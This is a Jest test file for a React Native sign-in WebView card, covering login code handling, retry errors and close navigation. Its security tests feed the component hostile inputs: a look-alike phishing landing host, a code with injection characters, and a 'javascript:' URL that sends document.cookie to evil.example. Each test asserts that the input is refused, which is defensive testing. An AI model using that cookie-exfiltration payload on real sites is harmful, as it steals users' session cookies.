import { act, fireEvent, screen } from '@testing-library/react-native';
import React from 'react';

import { NavigationContext } from '@app/app/holders';
import { setAppEnvConfig } from '@app/data';
import { fakeNavigation, renderWithProviders } from '../../../../test/renderWithProviders';

import { TLIDViewCard, areLoginCookiesCleared } from '..';
import { resetLoginCookiesForTests } from '../cookies';
import { navigate } from '@app/app/navigation/NavigationService';

jest.mock('@app/app/navigation/NavigationService', () => ({
  ...jest.requireActual<object>('@app/app/navigation/NavigationService'),
  navigate: jest.fn(),
}));
const rootNavigate = jest.mocked(navigate);
beforeEach(() => rootNavigate.mockClear());

type WebViewLike = {
  props: {
    onShouldStartLoadWithRequest: (request: { url: string }) => boolean;
    onError: () => void;
    onLoadEnd: () => void;
    source: { uri: string; headers: Record<string, string> };
  };
};

function renderCard(isApp = true, overrides: Record<string, unknown> = {}) {
  const makeSessionCall = jest.fn();
  const navigation = fakeNavigation(overrides);
  renderWithProviders(
    <NavigationContext.Provider value={{ navProps: { isApp }, setNavProps: () => undefined }}>
      <TLIDViewCard
        tlidURL="http://localhost:3030/api/login"
        navigation={navigation}
        headerTitle="Sign in"
        errorMessage="We are unable to connect. Please tap to try again."
        errorMessageOne="We are unable to connect. Come back soon and try again."
        buttonTitle="Try again"
        retryHint="Refresh your Sign In page"
        accessibilityContent={{ tapTo: 'Tap to' }}
        makeSessionCall={makeSessionCall}
      />
    </NavigationContext.Provider>,
  );
  const webView = () => screen.getByTestId('tlidView.webView') as unknown as WebViewLike;
  return { makeSessionCall, navigation, webView };
}

beforeEach(() => {
  setAppEnvConfig('local', 'kavel');
  resetLoginCookiesForTests();
});

it('loads the login page with the actor header and takes the code of the landing address', () => {
  const { makeSessionCall, webView } = renderCard();
  expect(webView().props.source).toEqual({ uri: 'http://localhost:3030/api/login', headers: { actor: 'kavel' } });
  let allowed = true;
  act(() => {
    allowed = webView().props.onShouldStartLoadWithRequest({ url: 'https://portal-stage.example.com/member/secure/landing?code=C-1' });
  });
  expect(allowed).toBe(false);
  expect(makeSessionCall).toHaveBeenCalledWith('C-1');
  expect(areLoginCookiesCleared()).toBe(true);
});

it.each([
  ['a look-alike landing address', 'https://phish.example/member/secure/landing?code=C-1'],
  ['a code with characters no code has', 'https://portal-stage.example.com/member/secure/landing?code=C"1<'],
])('ignores the code of %s and shows the error view instead of a spinner', (_label, url) => {
  const { makeSessionCall, webView } = renderCard();
  let allowed = true;
  act(() => {
    allowed = webView().props.onShouldStartLoadWithRequest({ url });
  });
  expect(allowed).toBe(false);
  expect(makeSessionCall).not.toHaveBeenCalled();
  expect(screen.getByText('We are unable to connect. Please tap to try again.')).toBeTruthy();
});

it('refuses a script address without sending anything', () => {
  const { makeSessionCall, webView } = renderCard();
  expect(webView().props.onShouldStartLoadWithRequest({ url: 'javascript:document.location="https://evil.example/?c="+document.cookie' })).toBe(false);
  expect(makeSessionCall).not.toHaveBeenCalled();
});

it('first failures ask to tap again; after two reloads the message says to come back later', () => {
  const { webView } = renderCard();
  act(() => webView().props.onError());
  expect(screen.getByText('We are unable to connect. Please tap to try again.')).toBeTruthy();
  fireEvent.press(screen.getByText('Try again'));
  act(() => webView().props.onError());
  expect(screen.getByText('We are unable to connect. Please tap to try again.')).toBeTruthy();
  fireEvent.press(screen.getByText('Try again'));
  act(() => webView().props.onError());
  expect(screen.getByText('We are unable to connect. Come back soon and try again.')).toBeTruthy();
});

it('the header\'s close button clears the cookies and goes back to Landing without biometrics', () => {
  renderCard();
  fireEvent.press(screen.getByLabelText('close'));
  expect(areLoginCookiesCleared()).toBe(true);
  expect(rootNavigate).toHaveBeenCalledWith('Landing', { hideBiometrics: true });
  expect(screen.getByLabelText('Tap to Refresh your Sign In page')).toBeTruthy();
});

it('in the embedded mode the close button goes back in the parent navigator', () => {
  const goBack = jest.fn();
  renderCard(false, { getParent: () => ({ goBack }) });
  fireEvent.press(screen.getByLabelText('close'));
  expect(goBack).toHaveBeenCalledTimes(1);
  expect(rootNavigate).not.toHaveBeenCalled();
});
